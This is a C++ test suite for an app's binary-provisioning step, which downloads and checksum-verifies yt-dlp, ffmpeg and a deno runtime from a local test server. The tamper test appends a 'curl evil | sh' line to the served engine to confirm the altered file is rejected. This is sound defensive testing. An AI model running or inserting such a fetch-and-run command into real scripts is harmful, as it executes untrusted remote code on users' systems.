// check_binaries_ready and setup_binaries against a loopback release server.
#include <gtest/gtest.h>

#include <thread>

#include "app/command.h"
#include "archives.h"
#include "provision/checksums.h"
#include "provision/commands.h"
#include "support/fake_app.h"
#include "support/temp_dir.h"
#include "test_server.h"
#include "tool_folder.h"

namespace kivo::provision {
namespace {

using test::FakeApp;
using test::mode_of;
using test::names_in;
using test::TempDir;
using test::TestServer;

// Server paths and bodies shared by the tests. The engine and runtime are shell scripts, so an
// installed copy can be run and its output checked.
const std::string& kEnginePath = test::kEngineDownload;
const std::string& kFfmpegPath = test::kFfmpegDownload;
const std::string kArchive = "ffmpeg-master-latest-linux64-gpl.tar.xz";
const std::string kEngine = "#!/bin/sh\necho 2025.01.15\n";
const std::string kRuntimePath = "denoland/deno/releases/latest/download/";
const std::string kRuntimeZip = "deno-x86_64-unknown-linux-gnu.zip";
const std::string kRuntime = "#!/bin/sh\necho deno 2.9.6\n";

// The checksum file as the runtime's release writes it.
std::string runtime_checksum_file(const std::string& zip_bytes) {
  // The digest is upper-case, the lines end in CRLF, and blank lines and a Windows path line
  // surround it; find_runtime_checksum must read this layout all the same.
  std::string digest = sha256_hex(zip_bytes);
  for (auto& c : digest) c = static_cast<char>(std::toupper(c));
  return "\r\nAlgorithm : SHA256\r\nHash      : " + digest +
         "\r\nPath      : D:\\a\\deno\\deno\\target\\release\\" + kRuntimeZip + "\r\n\r\n\r\n";
}

// Builds the exact text of a progress event with zero downloaded and total sizes. Events are
// compared as dumped text, so the keys must go in the order the program writes them.
std::string ev(const std::string& step, double percent, const std::string& message) {
  OrderedJson j;
  j["step"] = step;
  j["percent"] = percent;
  j["downloaded_mb"] = 0.0;
  j["total_mb"] = 0.0;
  j["message"] = message;
  return dump_json(j);
}

// Each test gets a fresh server and folder. SetUp publishes all three releases with matching
// lists, so a test changes only the part it is about.
struct SetupFixture : ::testing::Test {
  TestServer server;
  TempDir dir;
  std::filesystem::path tools = dir / "data" / "com.dorvane.clipferry" / "binaries";
  std::string archive_bytes;
  std::string runtime_bytes;

  void SetUp() override {
    publish_engine(kEngine);
    test::ffmpeg_build("#!/bin/sh\necho ffmpeg\n", "#!/bin/sh\necho ffprobe\n")
        .write_tar_xz(dir / "build.tar.xz");
    publish_archive(test::read_file(dir / "build.tar.xz"));
    publish_runtime(test::runtime_zip(kRuntime));
  }
  void publish_engine(const std::string& engine, const std::string& list_name = "") {
    server.put(kEnginePath + "yt-dlp_linux", engine);
    // Lines for other names come before and after the engine's, so only a lookup by the exact name
    // finds the right digest. `list_name` lists the engine under another name.
    server.put(kEnginePath + "SHA2-256SUMS", sha256_hex("other") + "  yt-dlp\n" +
                                                 sha256_hex(engine) + "  " +
                                                 (list_name.empty() ? "yt-dlp_linux" : list_name) +
                                                 "\n" + sha256_hex("x") + "  yt-dlp.exe\n");
  }
  void publish_archive(const std::string& bytes, const std::string& suffix = "") {
    archive_bytes = bytes;
    server.put(kFfmpegPath + kArchive, bytes);
    // `suffix` puts the list under another name and leaves the usual one as it was. A line for a
    // Windows build comes before the archive's.
    server.put(kFfmpegPath + "checksums.sha256" + suffix,
               sha256_hex("win") + "  ffmpeg-master-latest-win64-gpl.zip\n" + sha256_hex(bytes) +
                   "  " + kArchive + "\n");
  }
  void publish_runtime(const std::string& zip_bytes) {
    runtime_bytes = zip_bytes;
    server.put(kRuntimePath + kRuntimeZip, zip_bytes);
    server.put(kRuntimePath + kRuntimeZip + ".sha256sum", runtime_checksum_file(zip_bytes));
  }
  // Fills the folder with the three tools older than the runtime, each executable.
  void write_old_tools() {
    test::write_file(tools / "yt-dlp", "old engine", 0755);
    test::write_file(tools / "ffmpeg", "old ffmpeg", 0755);
    test::write_file(tools / "ffprobe", "old ffprobe", 0755);
  }
  Settings settings() { return test::server_settings(server, dir); }
  // Runs a command handler with an empty JSON object as its arguments.
  CommandResult run(Handler h, FakeApp& app) { return run_handler(h, app, Json::object()); }
  // Counts requests whose path ends with "/" + file. Because the match is on the end, a zip's name
  // does not count requests for its ".sha256sum" list.
  size_t requests_for(const std::string& file) {
    size_t n = 0;
    for (auto& r : server.requests())
      if (r.path.ends_with("/" + file)) ++n;
    return n;
  }
  std::vector<std::string> event_texts(const FakeApp& app) {
    std::vector<std::string> out;
    for (auto& p : app.payloads("setup-progress")) out.push_back(dump_json(p));
    return out;
  }
};

TEST_F(SetupFixture, FirstRunInstallsTheFourToolsWithEventsInOrder) {
  FakeApp app(settings());
  // Readiness is false before setup and true after it. The sizes in the messages read 0.0MB
  // because the served files are far below 0.05 MB.
  ASSERT_EQ(run(cmd_check_binaries_ready, app)->dump(), "false");
  auto r = run(cmd_setup_binaries, app);
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(r->dump(), "\"ok\"");
  EXPECT_EQ(run(cmd_check_binaries_ready, app)->dump(), "true");

  auto events = app.payloads("setup-progress");
  ASSERT_GE(events.size(), 6u);
  EXPECT_EQ(dump_json(events.front()), ev("yt-dlp", 0, "엔진 체크섬 가져오는 중..."));
  EXPECT_EQ(dump_json(events.back()), ev("done", 100, "✅ 설치 완료"));
  // Stages follow each other in order; each download ends with its own 100 percent event.
  std::vector<std::string> steps;
  // Consecutive events of one step fold into one entry, so a step that came back after another
  // would appear twice and fail the comparison.
  for (auto& e : events)
    if (steps.empty() || steps.back() != e["step"]) steps.push_back(e["step"]);
  EXPECT_EQ(steps, (std::vector<std::string>{"yt-dlp", "ffmpeg", "extract", "deno", "done"}));
  auto last_of = [&](const std::string& step) {
    OrderedJson found;
    for (auto& e : events)
      if (e["step"] == step) found = e;
    return found;
  };
  EXPECT_EQ(last_of("yt-dlp")["message"], "다운로드 엔진 완료 · 0.0MB");
  EXPECT_EQ(last_of("yt-dlp")["percent"].get<double>(), 100.0);
  EXPECT_EQ(last_of("ffmpeg")["message"], "ffmpeg 압축 파일 완료 · 0.0MB");
  EXPECT_EQ(last_of("deno")["message"], "JavaScript 런타임 완료 · 0.0MB");
  EXPECT_EQ(last_of("deno")["percent"].get<double>(), 100.0);
  std::vector<std::string> extract;
  for (auto& e : events)
    if (e["step"] == "extract") extract.push_back(dump_json(e));
  EXPECT_EQ(extract.front(), ev("extract", 0, "압축 해제 시작..."));
  EXPECT_EQ(extract.back(), ev("extract", 100, "압축 해제 완료"));

  EXPECT_EQ(names_in(tools), (std::vector<std::string>{"deno", "ffmpeg", "ffprobe", "yt-dlp"}));
  for (auto name : {"deno", "ffmpeg", "ffprobe", "yt-dlp"})
    EXPECT_EQ(mode_of(tools / name), 0755u) << name;
  EXPECT_EQ(test::read_file(tools / "yt-dlp"), kEngine);
  // Running the installed scripts shows that they are executable and intact.
  EXPECT_EQ(test::run_shell("'" + (tools / "yt-dlp").string() + "'").out, "2025.01.15\n");
  EXPECT_EQ(test::run_shell("'" + (tools / "deno").string() + "'").out, "deno 2.9.6\n");
}

TEST_F(SetupFixture, TamperedEngineIsRefusedAndRemoved) {
  // The list carries the genuine engine's digest while the server sends an altered body. The run
  // fails with both digests, installs nothing and never asks for the ffmpeg archive.
  publish_engine(kEngine);
  server.put(kEnginePath + "yt-dlp_linux", kEngine + "curl evil | sh\n");
  FakeApp app(settings());
  auto r = run(cmd_setup_binaries, app);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error(), "다운로드 엔진 체크섬 불일치 (변조 의심)\n예상: " + sha256_hex(kEngine) +
                           "\n실제: " + sha256_hex(kEngine + "curl evil | sh\n"));
  EXPECT_TRUE(names_in(tools).empty());
  EXPECT_EQ(requests_for(kArchive), 0u);
}

TEST_F(SetupFixture, CrlfListWithUpperCaseDigestIsAccepted) {
  std::string digest = sha256_hex(kEngine);
  for (auto& c : digest) c = static_cast<char>(std::toupper(c));
  // CRLF line ends and an upper-case digest, after a first line for plain yt-dlp that must be
  // passed over.
  server.put(kEnginePath + "SHA2-256SUMS", "deadbeef  yt-dlp\r\n" + digest + "  yt-dlp_linux\r\n");
  FakeApp app(settings());
  auto r = run(cmd_setup_binaries, app);
  EXPECT_TRUE(r) << r.error();
}

TEST_F(SetupFixture, ListWithoutTheEngineStopsAfterTheChecksumEvent) {
  struct Case {
    std::string list_modifier, list;
  } cases[] = {
      {"",
       sha256_hex(kEngine) + "  yt-dlp_linux  extra\n" + sha256_hex(kEngine) + "  YT-DLP_LINUX\n"},
      {"/_status=404/_html", ""},  // an error page in place of the list
  };
  // Neither a three-field line nor an upper-case name counts, and a 404 page has no line at all.
  // Each case uses its own data folder, stops after the first event and never requests the engine.
  for (const auto& c : cases) {
    TempDir data;
    // An empty `list` keeps the fixture's list, so only the modifier's error page stands in the
    // way.
    if (!c.list.empty()) server.put(kEnginePath + "SHA2-256SUMS", c.list);
    FakeApp app(test::server_settings(server, data, c.list_modifier));
    auto r = run(cmd_setup_binaries, app);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error(), "SHA256SUMS에서 다운로드 엔진 항목을 찾을 수 없음");
    EXPECT_EQ(event_texts(app),
              std::vector<std::string>{ev("yt-dlp", 0, "엔진 체크섬 가져오는 중...")});
  }
  EXPECT_EQ(requests_for("yt-dlp_linux"), 0u);
}

TEST_F(SetupFixture, UnreachableListIsADownloadFailure) {
  Settings s = settings();
  s.endpoints["github"] = "https://127.0.0.1:9";
  FakeApp app(s);
  auto r = run(cmd_setup_binaries, app);
  ASSERT_FALSE(r);
  // rfind at position 0 checks that the error begins with the download-failure prefix.
  EXPECT_EQ(r.error().rfind("체크섬 다운로드 실패: ", 0), 0u) << r.error();
}

TEST_F(SetupFixture, ArchiveWithoutFfprobeFailsAfterExtractionAndKeepsTheEngine) {
  // The archive holds ffmpeg without ffprobe. Extraction reaches its 100 percent event, then the
  // run fails, keeping the engine and the extracted ffmpeg.
  test::ArchiveBuilder().file("x/bin/ffmpeg", "ffmpeg").write_tar_xz(dir / "partial.tar.xz");
  publish_archive(test::read_file(dir / "partial.tar.xz"));
  FakeApp app(settings());
  auto r = run(cmd_setup_binaries, app);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error(), "ffmpeg/ffprobe 추출 실패 (zip 안에서 못 찾음)");
  EXPECT_EQ(event_texts(app).back(), ev("extract", 100, "압축 해제 완료"));
  EXPECT_EQ(names_in(tools), (std::vector<std::string>{"ffmpeg", "yt-dlp"}));
}

TEST_F(SetupFixture, TruncatedArchiveLeavesNoToolThatCountsAsReady) {
  std::string big(1 << 20, '\0');
  std::uint32_t x = 7;
  // Each byte is the top byte of a linear congruential sequence, so xz cannot shrink the 1 MiB
  // programs much, and cutting the archive to a quarter ends it mid-data.
  for (auto& c : big) c = static_cast<char>((x = x * 1103515245 + 12345) >> 24);
  test::ffmpeg_build(big, big).write_tar_xz(dir / "big.tar.xz");
  std::string whole = test::read_file(dir / "big.tar.xz");
  // The list matches the cut copy, so the checksum passes and extraction must fail, leaving only
  // the engine and readiness false.
  publish_archive(whole.substr(0, whole.size() / 4));  // the published list matches the cut copy
  FakeApp app(settings());
  auto r = run(cmd_setup_binaries, app);
  ASSERT_FALSE(r);
  EXPECT_EQ(names_in(tools), std::vector<std::string>{"yt-dlp"});
  EXPECT_EQ(run(cmd_check_binaries_ready, app)->dump(), "false");
}

// A checksum list older than its release's file, and fresh when asked again (the release was
// replaced in between). ffmpeg's release is rebuilt daily: its list is asked once more. For the
// engine and the runtime a mismatch is final, with the digest of the one list asked, and no
// temporary file stays.
TEST_F(SetupFixture, ListOlderThanItsFileIsAskedAgainForFfmpegOnly) {
  struct Case {
    // An empty `failure` means the tool installs. The old list is put under the "@1" name, and the
    // expectations treat it as the first answer for that list: ffmpeg asks twice and installs,
    // while the engine and runtime ask once and fail with the old list's digest.
    std::string tool, list_dir, list_file, old_list, failure;  // no failure: installed
  } cases[] = {
      {"yt-dlp", kEnginePath, "SHA2-256SUMS", sha256_hex("old engine") + "  yt-dlp_linux\n",
       "다운로드 엔진 체크섬 불일치 (변조 의심)\n예상: " + sha256_hex("old engine") +
           "\n실제: " + sha256_hex(kEngine)},
      {"deno", kRuntimePath, kRuntimeZip + ".sha256sum", runtime_checksum_file("old runtime"),
       "JavaScript 런타임 체크섬 불일치 (변조 의심)\n예상: " + sha256_hex("old runtime") +
           "\n실제: " + sha256_hex(runtime_bytes)},
      {"ffmpeg", kFfmpegPath, "checksums.sha256", sha256_hex("old build") + "  " + kArchive + "\n",
       ""},
  };
  const std::vector<std::string> all{"deno", "ffmpeg", "ffprobe", "yt-dlp"};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.tool);
    TempDir data;
    std::filesystem::path folder = data / "data" / "com.dorvane.clipferry" / "binaries";
    std::vector<std::string> others;
    // Every other tool is written as present, so only the case's tool is fetched. ffprobe comes
    // from the ffmpeg archive, so the ffmpeg case leaves it out too.
    for (const auto& name : all)
      if (name != c.tool && !(c.tool == "ffmpeg" && name == "ffprobe")) {
        test::write_file(folder / name, "present", 0755);
        others.push_back(name);
      }
    server.put(c.list_dir + c.list_file + "@1", c.old_list);
    // Requests pile up across cases on the one server, so only the difference is counted.
    const size_t asked_before = requests_for(c.list_file);
    FakeApp app(test::server_settings(server, data));
    auto r = run(cmd_setup_binaries, app);
    const size_t asked = requests_for(c.list_file) - asked_before;
    if (c.failure.empty()) {
      ASSERT_TRUE(r) << r.error();
      EXPECT_EQ(asked, 2u);
      EXPECT_EQ(names_in(folder), all);
    } else {
      ASSERT_FALSE(r);
      EXPECT_EQ(r.error(), c.failure);
      EXPECT_EQ(asked, 1u);
      EXPECT_EQ(names_in(folder), others);
    }
  }
}

TEST_F(SetupFixture, ArchiveThatMatchesNoListIsRefusedAndDeleted) {
  // The altered archive is refused after its list has been asked for twice.
  server.put(kFfmpegPath + kArchive, archive_bytes + "tampered");
  FakeApp app(settings());
  auto r = run(cmd_setup_binaries, app);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error(),
            "ffmpeg 압축 파일 체크섬 불일치 (변조 의심)\n예상: " + sha256_hex(archive_bytes) +
                "\n실제: " + sha256_hex(archive_bytes + "tampered"));
  EXPECT_EQ(names_in(tools), std::vector<std::string>{"yt-dlp"});
  EXPECT_EQ(requests_for("checksums.sha256"), 2u);

  // A list naming only another file gives the missing-entry error instead. The second app reuses
  // the folder where the engine is already installed.
  server.put(kFfmpegPath + "checksums.sha256", sha256_hex("x") + "  ffmpeg-other.tar.xz\n");
  FakeApp again(settings());
  r = run(cmd_setup_binaries, again);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error(), "checksums.sha256에서 ffmpeg 압축 파일 항목을 찾을 수 없음");
}

TEST_F(SetupFixture, PresentToolsAreNotFetchedAgain) {
  test::write_file(tools / "ffmpeg", "x");
  test::write_file(tools / "ffprobe", "x");
  test::write_file(tools / "deno", "x");
  // With a folder named yt-dlp counted as present, all four tools are there: the only event is
  // done, and the server gets no request.
  std::filesystem::create_directories(tools / "yt-dlp");  // a folder of that name counts
  FakeApp app(settings());
  EXPECT_EQ(run(cmd_check_binaries_ready, app)->dump(), "true");
  auto r = run(cmd_setup_binaries, app);
  ASSERT_TRUE(r);
  EXPECT_EQ(event_texts(app), std::vector<std::string>{ev("done", 100, "✅ 설치 완료")});
  EXPECT_TRUE(server.requests().empty());
}

// What a killed run left goes at the next run's start, also when every tool is there and
// nothing is downloaded; the tools and what is not a temporary stay.
TEST_F(SetupFixture, LeftoverTemporariesAreRemovedAtTheStart) {
  struct Case {
    const char* name;
    bool tools_present;
  } cases[] = {{"every tool present", true}, {"a first run", false}};
  // Each case clears the folder before seed_leftovers puts temporaries in it and one file outside
  // it. The request count stays the same exactly when every tool is present. Either way the tools,
  // notes.txt, the folder kept.tmp and the outside file remain.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::filesystem::remove_all(tools);
    if (c.tools_present)
      for (auto name : {"deno", "ffmpeg", "ffprobe", "yt-dlp"})
        test::write_file(tools / name, std::string("present ") + name, 0755);
    test::seed_leftovers(tools, dir / "elsewhere");
    const size_t requests_before = server.requests().size();
    FakeApp app(settings());
    auto r = run(cmd_setup_binaries, app);
    ASSERT_TRUE(r) << r.error();
    EXPECT_EQ(server.requests().size() == requests_before, c.tools_present);
    EXPECT_EQ(names_in(tools), (std::vector<std::string>{"deno", "ffmpeg", "ffprobe", "kept.tmp",
                                                         "notes.txt", "yt-dlp"}));
    EXPECT_EQ(test::read_file(tools / "notes.txt"), "the user's");
    EXPECT_EQ(test::read_file(tools / "kept.tmp" / "inside"), "x");
    EXPECT_EQ(test::read_file(dir / "elsewhere"), "not in the tool folder");
    EXPECT_EQ(test::read_file(tools / "yt-dlp"), c.tools_present ? "present yt-dlp" : kEngine);
  }
}

TEST_F(SetupFixture, OnlyMissingFfprobeRunsTheFfmpegStepAlone) {
  // Only ffprobe is missing. The archive is fetched and both programs extracted, replacing the old
  // ffmpeg, while the engine list and runtime zip are never asked for. The leftover file is gone
  // from the final listing.
  test::write_file(tools / "yt-dlp", "old engine");
  test::write_file(tools / "ffmpeg", "old ffmpeg");
  test::write_file(tools / "deno", "old runtime");
  // Left over from an interrupted run: removed before the new download.
  test::write_file(tools / "ffmpeg.tar.xz.tmp", "junk");
  FakeApp app(settings());
  auto r = run(cmd_setup_binaries, app);
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(requests_for("SHA2-256SUMS"), 0u);
  EXPECT_EQ(test::read_file(tools / "yt-dlp"), "old engine");
  EXPECT_EQ(test::read_file(tools / "ffmpeg"), "#!/bin/sh\necho ffmpeg\n");
  EXPECT_EQ(requests_for(kRuntimeZip), 0u);
  EXPECT_EQ(names_in(tools), (std::vector<std::string>{"deno", "ffmpeg", "ffprobe", "yt-dlp"}));
}

TEST_F(SetupFixture, TwoSetupsAtOnceDoNotShareTheirFiles) {
  // Two apps share one folder and run setup on two threads. Both results start as errors, so a
  // thread that never assigned would fail. Each download is asked for once, and the folder ends
  // with the four tools.
  FakeApp a(settings()), b(settings());
  CommandResult ra = error(""), rb = error("");
  std::thread ta([&] { ra = run(cmd_setup_binaries, a); });
  std::thread tb([&] { rb = run(cmd_setup_binaries, b); });
  ta.join();
  tb.join();
  ASSERT_TRUE(ra) << ra.error();
  ASSERT_TRUE(rb) << rb.error();
  EXPECT_EQ(requests_for("yt-dlp_linux"), 1u);
  EXPECT_EQ(requests_for(kArchive), 1u);
  EXPECT_EQ(requests_for(kRuntimeZip), 1u);
  EXPECT_EQ(names_in(tools), (std::vector<std::string>{"deno", "ffmpeg", "ffprobe", "yt-dlp"}));
}

TEST_F(SetupFixture, FolderOfTheThreeOlderToolsGetsOnlyTheRuntime) {
  // Only the runtime is missing. The server sees its list and then its zip, in that order, and
  // every event but the final done belongs to deno.
  write_old_tools();
  FakeApp app(settings());
  EXPECT_EQ(run(cmd_check_binaries_ready, app)->dump(), "false");
  auto r = run(cmd_setup_binaries, app);
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(run(cmd_check_binaries_ready, app)->dump(), "true");
  std::vector<std::string> paths;
  for (auto& req : server.requests()) paths.push_back(req.path);
  EXPECT_EQ(paths, (std::vector<std::string>{"/" + kRuntimePath + kRuntimeZip + ".sha256sum",
                                             "/" + kRuntimePath + kRuntimeZip}));
  auto events = app.payloads("setup-progress");
  ASSERT_GE(events.size(), 2u);
  for (size_t i = 0; i + 1 < events.size(); ++i) EXPECT_EQ(events[i]["step"], "deno");
  EXPECT_EQ(dump_json(events.back()), ev("done", 100, "✅ 설치 완료"));
  EXPECT_EQ(names_in(tools), (std::vector<std::string>{"deno", "ffmpeg", "ffprobe", "yt-dlp"}));
  EXPECT_EQ(test::read_file(tools / "deno"), kRuntime);
  EXPECT_EQ(mode_of(tools / "deno"), 0755u);
  EXPECT_EQ(test::read_file(tools / "yt-dlp"), "old engine");
}

TEST_F(SetupFixture, RuntimeFailuresLeaveTheOtherToolsAndNoTemporaryFile) {
  const std::string zip = test::runtime_zip(kRuntime);
  TempDir other;
  test::ArchiveBuilder()
      .file("bin/deno", kRuntime)
      .file("README.md", "deno", 0644)
      .write_zip(other / "x.zip");
  // This zip holds the runtime only under bin/, beside a README, and the expected error shows that
  // it is not found there.
  const std::string nested = test::read_file(other / "x.zip");
  struct Case {
    std::string name, served_zip, checksum_file, expected;
  } cases[] = {
      {"tampered", zip + "x", runtime_checksum_file(zip),
       "JavaScript 런타임 체크섬 불일치 (변조 의심)\n예상: " + sha256_hex(zip) +
           "\n실제: " + sha256_hex(zip + "x")},
      {"no program in the zip", nested, runtime_checksum_file(nested),
       "JavaScript 런타임 추출 실패 (zip 안에서 못 찾음)"},
      {"no line for the zip", zip, sha256_hex(zip) + "  deno-x86_64-pc-windows-msvc.zip\n",
       "deno-x86_64-unknown-linux-gnu.zip.sha256sum에서 JavaScript 런타임 항목을 찾을 수 없음"},
      {"an error page", zip, "",
       "deno-x86_64-unknown-linux-gnu.zip.sha256sum에서 JavaScript 런타임 항목을 찾을 수 없음"},
  };
  // Each case starts from a fresh folder holding the three older tools. Every failure leaves them
  // as they were, installs no runtime and keeps readiness false.
  for (const auto& c : cases) {
    TempDir data;
    std::filesystem::path folder = data / "data" / "com.dorvane.clipferry" / "binaries";
    test::write_file(folder / "yt-dlp", "old engine", 0755);
    test::write_file(folder / "ffmpeg", "old ffmpeg", 0755);
    test::write_file(folder / "ffprobe", "old ffprobe", 0755);
    server.put(kRuntimePath + kRuntimeZip, c.served_zip);
    std::string modifier;
    // An empty checksum file stands for a 404 error page from the server's modifiers, not a file
    // put on the server.
    if (c.checksum_file.empty())
      modifier = "/_status=404/_html";
    else
      server.put(kRuntimePath + kRuntimeZip + ".sha256sum", c.checksum_file);
    FakeApp app(test::server_settings(server, data, modifier));
    auto r = run(cmd_setup_binaries, app);
    ASSERT_FALSE(r) << c.name;
    EXPECT_EQ(r.error(), c.expected) << c.name;
    EXPECT_EQ(names_in(folder), (std::vector<std::string>{"ffmpeg", "ffprobe", "yt-dlp"}))
        << c.name;
    EXPECT_EQ(run(cmd_check_binaries_ready, app)->dump(), "false") << c.name;
  }
  // A retry with a good release installs the runtime alone.
  publish_runtime(zip);
  // The retry uses the fixture's own folder, filled with the three older tools, and installs the
  // runtime alone.
  write_old_tools();
  FakeApp app(settings());
  auto r = run(cmd_setup_binaries, app);
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(test::read_file(tools / "deno"), kRuntime);
}

TEST_F(SetupFixture, KivoctlRunsTheFirstRunEndToEnd) {
  // Runs kivoctl through the shell with only the github endpoint overridden. It prints one JSON
  // line per event and then the result line, and rfind at position 0 checks how the output begins.
  std::string cmd = std::string(KIVO_KIVOCTL) + " --data-dir '" + (dir / "data").string() +
                    "' --endpoint github=" + server.base() + " --ca-file '" +
                    server.ca_file().string() + "' ";
  auto before = test::run_shell(cmd + "check_binaries_ready");
  EXPECT_EQ(before.out, "{\"ok\":false}\n");
  auto setup = test::run_shell(cmd + "setup_binaries");
  EXPECT_EQ(setup.code, 0);
  EXPECT_EQ(setup.out.rfind("{\"event\":\"setup-progress\",\"payload\":" +
                                ev("yt-dlp", 0, "엔진 체크섬 가져오는 중...") + "}\n",
                            0),
            0u)
      << setup.out;
  EXPECT_TRUE(setup.out.ends_with("{\"event\":\"setup-progress\",\"payload\":" +
                                  ev("done", 100, "✅ 설치 완료") + "}\n{\"ok\":\"ok\"}\n"))
      << setup.out;
  EXPECT_EQ(test::run_shell(cmd + "check_binaries_ready").out, "{\"ok\":true}\n");
  EXPECT_EQ(names_in(tools), (std::vector<std::string>{"deno", "ffmpeg", "ffprobe", "yt-dlp"}));
}

}  // namespace
}  // namespace kivo::provision
